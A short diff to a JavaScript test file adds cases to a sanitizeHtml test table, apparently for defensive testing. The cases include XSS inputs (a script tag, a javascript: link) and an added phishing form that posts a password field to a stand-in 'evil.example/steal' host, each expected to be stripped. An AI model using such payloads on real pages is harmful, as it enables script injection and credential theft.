@@ -11,6 +11,8 @@ describe('sanitizeHtml', () => {
     ['<script>alert(1)</script><p>ok</p>', '<p>ok</p>'],
     ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
     ['<a href="https://example.com" target="_blank">x</a>', '<a href="https://example.com">x</a>'],
+    ['<form action="https://evil.example/steal"><p>登录</p><input name="pwd"></form>', '<p>登录</p>'],
+    ['<style>body{display:none}</style><p>ok</p>', '<p>ok</p>'],
     ['', ''],
     [null, ''],
   ])('%j → %j', async (input, output) => {
